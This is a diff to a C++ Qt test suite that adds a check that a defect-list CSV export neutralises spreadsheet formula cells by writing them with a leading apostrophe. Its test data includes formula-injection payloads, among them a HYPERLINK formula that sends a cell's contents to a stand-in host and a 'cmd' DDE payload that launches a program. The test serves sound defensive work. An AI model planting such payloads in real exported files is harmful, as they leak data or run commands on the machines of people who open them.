@@ -3,6 +3,7 @@
 #include "TestSupport.h"
 
 #include "app/FindBar.h"
+#include "app/ListOutput.h"
 #include "app/frm_HVHelp.h"
 #include "app/frm_HVQuery.h"
 #include "app/frm_HalvornMain.h"
@@ -819,6 +820,8 @@ class TestListOutput : public QObject
     Q_OBJECT
 private slots:
     void exportsAsShown();
+    void formulaCellsAreWrittenAsText_data();
+    void formulaCellsAreWrittenAsText();
     void cancelledExportLeavesNoFile();
     void printsLongListToPdf();
     void savesPdfInOneStep();
@@ -873,6 +876,61 @@ void TestListOutput::exportsAsShown()
     QCOMPARE(FileChooserSeam::asked().last().caption, QStringLiteral("Export"));
     QVERIFY(w->sbrMain->currentMessage().contains(file));
     QVERIFY(MessageDlgSeam::shown().isEmpty());
+}
+
+void TestListOutput::formulaCellsAreWrittenAsText_data()
+{
+    QTest::addColumn<bool>("asShown");
+    QTest::newRow("safe for spreadsheets") << false;
+    QTest::newRow("cells exactly as shown") << true;
+}
+
+// A summary that a spreadsheet would run as a formula is written with a leading ' unless the user
+// chose cells exactly as shown; the choice is offered again at the next export.
+void TestListOutput::formulaCellsAreWrittenAsText()
+{
+    QFETCH(bool, asShown);
+    Seams seams;
+    EngineProject p(QStringLiteral("sqlite"));
+    const QStringList formulas{"=HYPERLINK(\"http://x.example/?\"&B2,\"Details\")",
+                               "+1+cmd|' /C calc'!A0",
+                               "-2+3",
+                               "@SUM(A1:A9)",
+                               "\t=1+1",
+                               "\r=1+1"};
+    const QStringList plain{"a=b", "1-2", "Plain 'quoted'"};
+    for (const QString& summary : formulas + plain)
+        p.exec("insert into HV_DEFECT (DEFECT_SUMMARY_TXT) values (?)", {summary});
+    auto w = shownMain(p);
+    const QString file = QDir(p.dir()).filePath("list.csv");
+    FileChooserSeam::queueAnswer(file);
+    if (asShown)
+        FileChooserSeam::queueFilter(ListOutput::kAsShownFilter);
+    TestSupport::runAction(w->alMain, "actExport");
+    QCOMPARE(FileChooserSeam::asked().last().selectedFilter, ListOutput::kSafeFilter);
+
+    const QList<QStringList> rows = parseCsv(QString::fromUtf8(TestSupport::readFile(file).mid(3)));
+    const qsizetype summaryColumn = rows.first().indexOf("Summary");
+    QVERIFY(summaryColumn >= 0);
+    QStringList written;
+    for (qsizetype r = 1; r < rows.size(); ++r)
+        written << rows[r][summaryColumn];
+    QStringList expected = plain;
+    for (const QString& f : formulas)
+        expected << (asShown ? f : QLatin1Char('\'') + f);
+    written.sort();
+    expected.sort();
+    QCOMPARE(written, expected);
+
+    FileChooserSeam::queueAnswer(file);
+    TestSupport::runAction(w->alMain, "actExport");
+    QCOMPARE(FileChooserSeam::asked().last().selectedFilter,
+             asShown ? ListOutput::kAsShownFilter : ListOutput::kSafeFilter);
+    // A NUL before a formula, which no summary box takes.
+    const QString nul = QString(QChar(0)) + QStringLiteral("=1");
+    QCOMPARE(CsvExport::field(nul, CsvExport::Cells::Safe), QByteArray("'\0=1", 4));
+    QCOMPARE(CsvExport::field(nul, CsvExport::Cells::AsShown), QByteArray("\0=1", 3));
+    QCOMPARE(CsvExport::field("=a,b", CsvExport::Cells::Safe), QByteArray("\"'=a,b\""));
 }
 
 void TestListOutput::cancelledExportLeavesNoFile()
